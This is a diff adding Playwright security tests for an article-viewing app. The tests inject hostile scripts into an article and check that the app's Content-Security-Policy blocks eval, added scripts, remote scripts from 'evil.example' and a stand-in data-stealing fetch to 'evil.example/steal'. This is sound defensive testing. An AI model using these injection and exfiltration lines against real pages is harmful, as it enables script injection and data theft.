@@ -1,0 +1,163 @@
+// What a script in an article can still do to the app, tried by an article
+// that has been given a hostile script (as a snippet pasted into a page
+// would be): the app's document refuses strings compiled as code, scripts
+// it did not ship and network hosts it does not use; the article's own
+// page refuses scripts from elsewhere and keeps its own; a window it opens
+// before the app has guarded it goes through the link rules.
+import { expect, test, type Page } from '@playwright/test';
+import { expectRoute } from './helpers/app';
+import { ARTICLES, articlePath, expectWebViewAt, openApp, openArticle, pressBack, recordExternalLaunches, webView } from './helpers/articles';
+
+const ARTICLE = ARTICLES.fitur;
+
+/** Serves the built article with `html` added at the end of its body (its head, and the policy in it, as built). */
+async function withArticleBody(page: Page, html: string, delayMs = 0): Promise<void> {
+  await page.route(`**${articlePath(ARTICLE)}`, async (route) => {
+    const answer = await route.fetch();
+    const body = (await answer.text()).replace('</body>', `${html}</body>`);
+    if (delayMs > 0) await new Promise((resolve) => setTimeout(resolve, delayMs));
+    await route.fulfill({ response: answer, body });
+  });
+}
+
+/** Answers every request to `host` with `body`, and returns the URLs asked for. */
+async function serveHost(page: Page, host: string, contentType: string, body: string): Promise<string[]> {
+  const asked: string[] = [];
+  await page.route((url) => url.hostname === host, (route) => {
+    asked.push(route.request().url());
+    return route.fulfill({ contentType, body });
+  });
+  return asked;
+}
+
+/** What the browser refused by a Content-Security-Policy, in any document of the page (as it tells the console). */
+function recordRefusals(page: Page): () => Promise<string[]> {
+  const refusals: string[] = [];
+  page.on('console', (message) => {
+    if (message.text().includes('Content Security Policy')) refusals.push(message.text());
+  });
+  return async () => refusals;
+}
+
+interface Reach {
+  eval: string;
+  newFunction: string;
+  fetch: string;
+}
+
+test.describe('a script in an article', () => {
+  test('cannot compile code in the app, add a script to it, or reach hosts the app does not use', async ({ page }) => {
+    const evil = await serveHost(page, 'evil.example', 'text/javascript', 'window.__evilRan = true;');
+    await withArticleBody(
+      page,
+      `<script>
+        const reach = {};
+        try { parent.eval('1'); reach.eval = 'ran'; } catch (error) { reach.eval = error.name; }
+        try { new parent.Function('return 1')(); reach.newFunction = 'ran'; } catch (error) { reach.newFunction = error.name; }
+        parent.setTimeout('window.__stringTimer = true', 0);
+        const inline = parent.document.createElement('script');
+        inline.textContent = 'window.__inlineAdded = true';
+        parent.document.head.append(inline);
+        const remote = parent.document.createElement('script');
+        remote.src = 'https://evil.example/app.js';
+        parent.document.head.append(remote);
+        parent.fetch('https://evil.example/steal?key=1').then(() => { reach.fetch = 'sent'; }, () => { reach.fetch = 'refused'; });
+        window.__reach = reach;
+      </script>`,
+    );
+    await openApp(page);
+    await openArticle(page, ARTICLE);
+    const frame = webView(page).locator('html');
+    await expect.poll(() => frame.evaluate(() => (window as unknown as { __reach: Partial<Reach> }).__reach.fetch)).toBeDefined();
+    expect(await frame.evaluate(() => (window as unknown as { __reach: Reach }).__reach)).toEqual({ eval: 'EvalError', newFunction: 'EvalError', fetch: 'refused' });
+    // Time for a string timer or an added script to have run.
+    await page.waitForTimeout(300);
+    expect(await page.evaluate(() => Object.keys(window).filter((key) => ['__stringTimer', '__inlineAdded', '__evilRan'].includes(key)))).toEqual([]);
+    expect(evil).toEqual([]);
+  });
+
+  test('runs its own inline scripts and files and embeds a video, but no script from another host', async ({ page }) => {
+    const refused = recordRefusals(page);
+    const evil = await serveHost(page, 'evil.example', 'text/javascript', 'document.body.dataset.evil = "ran";');
+    const video = await serveHost(page, 'video.example', 'text/html', '<!DOCTYPE html><p>a video</p>');
+    await page.route(`**/downloaded_assets${ARTICLE.route}/own.js`, (route) =>
+      route.fulfill({ contentType: 'text/javascript', body: 'document.body.dataset.own = "ran";' }),
+    );
+    await withArticleBody(
+      page,
+      `<script>document.body.dataset.inline = 'ran'; document.body.dataset.compiled = eval('"ran"');</script>
+       <script src="own.js"></script>
+       <script src="https://evil.example/snippet.js"></script>
+       <iframe title="video" src="https://video.example/embed/1"></iframe>`,
+    );
+    await openApp(page);
+    await openArticle(page, ARTICLE);
+    const body = webView(page).locator('body');
+    await expect(body).toHaveAttribute('data-own', 'ran');
+    await expect(body).toHaveAttribute('data-inline', 'ran');
+    await expect(body).toHaveAttribute('data-compiled', 'ran');
+    await expect(webView(page).frameLocator('iframe[title="video"]').locator('p')).toHaveText('a video');
+    expect(video).toEqual(['https://video.example/embed/1']);
+    await expect.poll(async () => (await refused()).filter((text) => text.includes('https://evil.example/snippet.js'))).toHaveLength(1);
+    expect(await refused()).toHaveLength(1);
+    await expect(body).not.toHaveAttribute('data-evil', 'ran');
+    expect(evil).toEqual([]);
+  });
+
+  const earlyOpens: [name: string, url: string, check: (page: Page, launches: () => Promise<string[][]>) => Promise<void>][] = [
+    ['an internal link opens its screen', 'quelvixv3://about', (page) => expectRoute(page, '/about')],
+    ['a web link goes to the browser', 'https://example.com/early', async (page, launches) => {
+      await expect.poll(launches).toEqual([['https://example.com/early', '_blank', 'noopener,noreferrer']]);
+      await expectRoute(page, ARTICLE.route);
+    }],
+  ];
+  // Usually the app sees the new document before its first script runs; an
+  // article that comes slowly (here after the app has stopped looking for
+  // it, ten seconds) is guarded only at its load event, after its scripts.
+  const arrivals: [name: string, delayMs: number][] = [['in time', 0], ['slowly', 11_000]];
+  for (const [name, url, check] of earlyOpens) for (const [arrival, delayMs] of arrivals) {
+    test(`a window.open run while the page is still loading goes through the link rules: ${name}, the page arriving ${arrival}`, async ({ page }) => {
+      test.slow(delayMs > 0);
+      const launches = await recordExternalLaunches(page);
+      const popups: string[] = [];
+      page.context().on('page', (popup) => popups.push(popup.url()));
+      await withArticleBody(page, `<script>window.open(${JSON.stringify(url)});</script>`, delayMs);
+      await openApp(page);
+      await page.getByText(ARTICLE.title, { exact: true }).first().click();
+      if (delayMs > 0) await page.waitForResponse((response) => response.url().endsWith(articlePath(ARTICLE)), { timeout: delayMs + 10_000 });
+      await check(page, launches);
+      expect(popups).toEqual([]);
+    });
+  }
+
+  test('leaves no timer of its own running in the app once the article is closed', async ({ page }) => {
+    await withArticleBody(page, `<script>parent.setInterval(() => { parent.__ticks = (parent.__ticks || 0) + 1; }, 20);</script>`);
+    await openApp(page);
+    await openArticle(page, ARTICLE);
+    const ticks = () => page.evaluate(() => (window as unknown as { __ticks?: number }).__ticks ?? 0);
+    await expect.poll(ticks).toBeGreaterThan(2);
+    await pressBack(page);
+    await expectRoute(page, '/dashboard_1631772905_ac9755b0d3');
+    await expect(page.locator('iframe')).toHaveCount(0);
+    const closed = await ticks();
+    await page.waitForTimeout(300);
+    expect(await ticks()).toBe(closed);
+  });
+});
+
+test('the app runs start, articles, About and the privacy page without one refusal of its policy', async ({ page }) => {
+  const refused = recordRefusals(page);
+  await page.route((url) => url.protocol === 'https:', (route) => route.fulfill({ contentType: 'text/html', body: '<!DOCTYPE html><p>remote</p>' }));
+  await openApp(page);
+  await openArticle(page, ARTICLES.tentang);
+  await webView(page).locator('#link-sejarah').click();
+  await expectWebViewAt(page, articlePath(ARTICLES.tentang, 'sejarah.html'));
+  await pressBack(page);
+  await expectWebViewAt(page, articlePath(ARTICLES.tentang));
+  await pressBack(page);
+  await page.getByRole('button', { name: 'About' }).first().click();
+  await expectRoute(page, '/about');
+  await page.getByText('Terms & Conditions').click();
+  await expect(webView(page).locator('p')).toHaveText('remote');
+  expect(await refused()).toEqual([]);
+});
